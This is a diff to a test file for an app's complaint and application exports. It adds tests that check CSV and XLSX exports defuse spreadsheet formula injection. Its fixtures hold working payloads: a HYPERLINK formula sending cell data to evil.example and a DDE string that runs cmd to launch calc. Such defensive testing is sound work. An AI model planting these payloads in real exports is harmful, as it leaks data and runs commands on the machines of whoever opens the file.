@@ -1,4 +1,5 @@
 import ExcelJS from 'exceljs';
+import Papa from 'papaparse';
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 
 import { ADMINISTRATION } from '../src/repositories/messages.js';
@@ -448,8 +449,7 @@ describe('complaints and applications', () => {
     expect(csv.headers['content-disposition']).toBe('attachment; filename="complaints.csv"');
     const lines = csv.body.replace(/^\uFEFF/, '').split('\r\n');
     expect(lines[0]).toBe('id,created_at,status,name,email,mobile,subject,message,note');
-    expect(lines).toHaveLength(2);
-    expect(lines[1]).toContain(`"'=HYPERLINK(""x"")"`);
+    expect(lines).toEqual([lines[0], expect.stringContaining(`"'=HYPERLINK(""x"")"`), '']);
     const xlsx = await office('admin', 'GET', '/applications/export?format=xlsx');
     expect(xlsx.statusCode).toBe(200);
     const book = new ExcelJS.Workbook();
@@ -459,6 +459,49 @@ describe('complaints and applications', () => {
     expect(sheet.getRow(2).getCell(4).value).toBe('exp_fname 1');
     expect((await office('admin', 'GET', '/complaints/export?from=2024-02-30')).statusCode).toBe(400);
     expect((await office('admin', 'GET', '/complaints/export?from=2024-03-10&to=2024-03-01')).statusCode).toBe(400);
+  });
+});
+
+describe('exports', () => {
+  // A formula goes on past a line break, so a cell is judged by its first character alone.
+  const dangerous = [
+    '=HYPERLINK("http://evil.example/?leak="&A2,"open")\nthanks',
+    "+1+cmd|' /C calc'!A0\r\nmore",
+    '-2+3\nline',
+    '@SUM(A1)\n',
+    '\t=1\nx',
+    '\r=1',
+  ];
+
+  it('make every cell that a spreadsheet would run inert, multi-line ones included, in CSV and XLSX', async () => {
+    await insertFixture(
+      t.db,
+      'complaints',
+      dangerous.map((message, i) => ({
+        id: i + 1,
+        name: dangerous[(i + 1) % dangerous.length]!,
+        email: 'r@example.com',
+        subject: 'Bus',
+        message,
+        mobile: '079',
+        created_at: '2024-03-01T10:00:00.000Z',
+      })),
+    );
+    const csv = await office('admin', 'GET', '/complaints/export?format=csv');
+    const parsed = Papa.parse<string[]>(csv.body.replace(/^\uFEFF/, ''), { skipEmptyLines: true }).data;
+    const xlsx = await office('admin', 'GET', '/complaints/export?format=xlsx');
+    const book = new ExcelJS.Workbook();
+    await book.xlsx.load(xlsx.rawPayload as never);
+    const sheet = book.getWorksheet('complaints')!;
+    const column = (name: string) => parsed[0]!.indexOf(name);
+    for (const [i, message] of dangerous.entries()) {
+      const csvRow = parsed.find((row) => row[column('id')] === String(i + 1))!;
+      const xlsxRow = sheet.getRow(i + 2);
+      expect(csvRow[column('message')]).toBe(`'${message}`);
+      expect(csvRow[column('name')]).toBe(`'${dangerous[(i + 1) % dangerous.length]!}`);
+      // XML keeps no carriage return: a workbook reads them back as line feeds.
+      expect(xlsxRow.getCell(column('message') + 1).value).toBe(`'${message}`.replace(/\r\n?/g, '\n'));
+    }
   });
 });
 
